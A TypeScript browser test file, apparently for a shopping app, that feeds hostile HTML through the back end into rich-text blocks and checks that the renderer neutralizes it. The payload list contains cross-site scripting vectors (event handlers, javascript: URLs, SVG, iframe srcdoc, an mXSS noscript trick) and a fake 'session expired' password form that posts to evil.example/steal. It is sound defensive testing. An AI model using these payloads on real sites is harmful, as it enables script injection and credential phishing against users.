// Back-end HTML in a rich-text block runs no script in the real browser: event attributes, javascript: links, SVG handlers.
import { describe, expect, it } from 'vitest'
import type { Page } from 'playwright-core'
import { baseUrl, screenshot, useBrowser } from './browser'

/**
 * The home document is replaced by one whose blocks carry the payloads, then the page is judged in
 * two ways: by what ran, which the payloads report in window.hits, and by what was rendered, read
 * from the markup and the computed styles. The second check also finds a handler that stayed in
 * the page but happened not to fire.
 */
const browser = useBrowser()

/**
 * Merged into the DOM's own Window type for the type checker only. The field is optional because
 * the array does not exist until a payload creates it.
 */
declare global {
  interface Window {
    hits?: string[]
  }
}

// Each payload reports to window.hits when it runs.
const PAYLOADS = [
  `<p id="marker">Fresh today</p><img src="x" onerror="(window.hits=window.hits||[]).push('img-onerror')">`,
  `<a id="js-link" href="javascript:(window.hits=window.hits||[]).push('javascript-link')">Open the offer</a>`,
  `<a id="js-link-mixed" href=" JaVaScRiPt:(window.hits=window.hits||[]).push('javascript-mixed')">Mixed case</a>`,
  `<svg id="svg" width="40" height="40" onload="(window.hits=window.hits||[]).push('svg-onload')"><rect width="40" height="40" onclick="(window.hits=window.hits||[]).push('svg-onclick')"/><animate onbegin="(window.hits=window.hits||[]).push('svg-animate')" attributeName="x" dur="1s"/></svg>`,
  `<script>(window.hits=window.hits||[]).push('script')</script>`,
  `<iframe srcdoc="<script>parent.hits=(parent.hits||[]);parent.hits.push('iframe')</script>"></iframe>`,
  `<div id="styled" style="background:url(javascript:(window.hits=window.hits||[]).push('css'))">Styled</div>`,
  `<form action="javascript:(window.hits=window.hits||[]).push('form')"><button id="form-button">Send</button></form>`,
  `<math><mi xlink:href="javascript:(window.hits=window.hits||[]).push('math')">x</mi></math>`,
  `<noscript><p title="</noscript><img src=x onerror=(window.hits=window.hits||[]).push('mxss')>"></p></noscript>`,
  // A fake sign-in screen laid over the app, and a link to another site.
  `<div id="overlay" style="position:fixed;inset:0;z-index:99999;background:#fff">Your session expired<form id="fake-form" action="https://evil.example/steal"><input id="fake-password" type="password"><button>Sign in</button></form></div>`,
  `<a id="outside" href="https://other.example/offer">Partner offer</a>`,
]

/**
 * Builds the answer in the form the home page reads, with one textarea block per payload in the
 * order of PAYLOADS, so the harmless marker text is in the first block.
 */
function hostileDocument(): unknown {
  return {
    code: 200,
    msg: '',
    data: {
      header: {},
      pageConfig: PAYLOADS.map((html) => ({ type: 'textarea', value: html, bgColor: '#fff', tbmargin: 4, lrmargin: 8 })),
    },
  }
}

/**
 * The home document can reach the app in two ways, inside the page itself or through
 * getCustomPage, and both are intercepted before goto(), since a route added later would miss the
 * first requests. The caller closes the context through the returned page.
 */
async function openHostileHome(): Promise<Page> {
  const context = await browser.phone()
  const page = await context.newPage()
  const dialogs: string[] = []
  // Once a dialog listener is registered, Playwright leaves the answer to it; a dialog left open
  // would stall the page and the clicks that follow.
  page.on('dialog', (dialog) => {
    dialogs.push(dialog.message())
    void dialog.dismiss()
  })
  await page.route('**/api/index/getCustomPage*', (route) =>
    route.fulfill({ status: 200, contentType: 'application/json', body: JSON.stringify(hostileDocument()) }),
  )
  // The page comes without the home document it would carry, so the start asks for it and gets the hostile one.
  await page.route(baseUrl(), async (route) => {
    // The real page is fetched and only its embedded answer is cut out; fulfilling with the
    // response keeps its status and headers.
    const response = await route.fetch()
    const body = (await response.text()).replace(/<script type="application\/json" id="corvane-page-answer">[^<]*<\/script>/, '')
    await route.fulfill({ response, body })
  })
  await page.goto(baseUrl())
  await page.locator('[data-route="pages/index/index"]:visible #marker').waitFor({ timeout: 15_000 })
  return page
}

describe('rich text from the back end', () => {
  it('keeps the content and runs none of the scripts, even when the shopper taps the links', async () => {
    const page = await openHostileHome()
    const consent = page.getByRole('button', { name: '同意，继续使用' })
    // isVisible() answers at once without waiting, so the button is pressed only when the popup is
    // already up.
    if (await consent.isVisible()) await consent.click()

    const home = page.locator('[data-route="pages/index/index"]:visible')
    await expect.poll(() => home.locator('#marker').textContent()).toBe('Fresh today')
    expect(await home.locator('#js-link').textContent()).toBe('Open the offer')

    for (const selector of ['#js-link', '#js-link-mixed', '#svg rect', '#form-button', '#styled']) {
      const target = home.locator(selector)
      // An element that the renderer removed is skipped, because click() would wait for it until
      // its timeout. Forcing the click skips the checks for visibility and overlap, and a click
      // that still fails is no failure of the test.
      if ((await target.count()) > 0) await target.first().click({ force: true }).catch(() => undefined)
    }
    // Image errors, SVG animations and frames report some time after rendering, so hits is read
    // only after a pause.
    await page.waitForTimeout(1200)
    await screenshot(page, 'xss-rich-text')

    expect(await page.evaluate(() => window.hits ?? [])).toEqual([])
    const rendered = await home.locator('.richtext').evaluateAll((boxes) => boxes.map((box) => box.innerHTML).join('\n'))
    // The space before "on" limits the match to attributes: ' onload=' is found, while 'icon=' is
    // not.
    expect(rendered).not.toMatch(/\son[a-z]+\s*=/i)
    expect(rendered).not.toMatch(/javascript:/i)
    expect(rendered).not.toMatch(/<script|<iframe/i)
    // No form, no box over the app, nothing painted outside the text, and the outside link leaves the app alone.
    expect(await home.locator('.richtext form, .richtext input').count()).toBe(0)
    // The payload asks for position fixed and z-index 99999; static and auto are the initial
    // values, which show that neither declaration took effect.
    expect(await home.locator('#overlay').evaluate((box) => [getComputedStyle(box).position, getComputedStyle(box).zIndex])).toEqual(['static', 'auto'])
    // Paint containment clips whatever the text draws to the box of its container.
    expect(await home.locator('.rich-content').first().evaluate((box) => getComputedStyle(box).contain)).toContain('paint')
    expect(await home.locator('#outside').evaluate((link) => [link.getAttribute('target'), link.getAttribute('rel')])).toEqual(['_blank', 'noopener noreferrer'])
    // The page is still the shop: the address stays on the home page.
    expect(new URL(page.url()).hash).toMatch(/^#\/pages\/index\/index/)
    await page.context().close()
  })
})
